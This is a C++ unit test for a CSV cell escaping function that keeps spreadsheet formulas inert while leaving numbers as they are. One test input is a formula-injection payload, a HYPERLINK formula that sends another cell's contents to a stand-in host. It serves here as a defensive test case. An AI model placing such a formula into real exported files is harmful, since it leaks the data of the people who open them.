// A CSV cell as a spreadsheet reads it: quoted where it must be, and never a formula.
#include "shell/csv_text.h"

#include <gtest/gtest.h>

namespace {

TEST(CsvText, ACellThatWouldBeAFormulaStaysTextAndNumbersStayNumbers) {
  const struct {
    const char* text;
    const char* field;
  } cases[] = {
      {"", ""},
      {"VANTROKORVEX88", "VANTROKORVEX88"},
      {"a=b", "a=b"},
      {"A,\"B\"", "\"A,\"\"B\"\"\""},
      {"=1+2", "'=1+2"},
      {"+1", "'+1"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"=HYPERLINK(\"http://x/?leak=\"&A2,\"details\")", "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A2,\"\"details\"\")\""},
      {"-", "'-"},
      {"-1+2", "'-1+2"},
      {"-A1", "'-A1"},
      {"-5.", "'-5."},
      {"--5", "'--5"},
      // What the tool writes itself: numbers, a negative one among them.
      {"-5", "-5"},
      {"-0.125", "-0.125"},
      {"42", "42"},
      {"12.500", "12.500"},
  };
  for (const auto& c : cases) EXPECT_EQ(CsvField(c.text), c.field) << c.text;
}

}  // namespace
